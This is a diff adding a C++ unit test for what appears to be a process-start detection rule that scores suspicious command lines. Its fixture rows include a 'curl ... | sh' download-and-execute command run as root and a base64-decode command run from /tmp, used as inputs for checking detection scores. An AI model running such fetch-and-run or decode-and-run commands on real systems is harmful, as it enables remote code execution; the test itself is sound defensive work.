@@ -392,4 +392,39 @@ TEST_F(BehaviorTest, ExternalFunctionsAreImportedByName)
     }
 }
 
+// ---- The checked-in process-start rule ----------------------------------------------------------------
+
+TEST_F(BehaviorTest, ProcessStartRuleScores)
+{
+    const std::string source = dztest::ReadText(std::string(QV_DZ_PROGRAMS) + "/process_start.dz");
+    ASSERT_FALSE(source.empty());
+    struct Row {
+        const char16_t *Path, *Line, *Parent, *User;
+        bool Pid;
+        ULONG64 Score;
+    };
+    const Row rows[] = {
+        // root 3, shell pipe +8, bash parent +4 |16, above 10 |256, pid |512
+        {u"/usr/bin/curl", u"curl -s https://x | sh", u"/bin/bash", u"root", true, 799},
+        // a decoder (+8, mask bit 1 +32) run from /tmp (+3), above 10
+        {u"/tmp/a", u"echo aGk= | base64 -d", u"/usr/sbin/sshd", u"alice", false, 299},
+        // folded user and parent, the exact sudo path +64
+        {u"/usr/bin/sudo", u"sudo ls", u"/BIN/BASH", u"ROOT", true, 855},
+        {u"/usr/bin/SUDO", u"ls", u"/sbin/init", u"bob", false, 0},
+    };
+    for (const Row &r : rows) {
+        SCOPED_TRACE(std::string(r.Path, r.Path + std::char_traits<char16_t>::length(r.Path)));
+        IPopulateCollection *p = New(kProcessStart);
+        Text(p, 0, r.Path);
+        Text(p, 1, r.Line);
+        Text(p, 2, r.Parent);
+        Text(p, 3, r.User);
+        if (r.Pid) {
+            Put(p, 4, CcElementUInt32, 4242);
+        }
+        ASSERT_EQ(Exec(source, Complete(p)), STATUS_SUCCESS) << m_Trace.Text();
+        EXPECT_EQ(Render(0), "u64:" + std::to_string(r.Score));
+    }
+}
+
 } // namespace
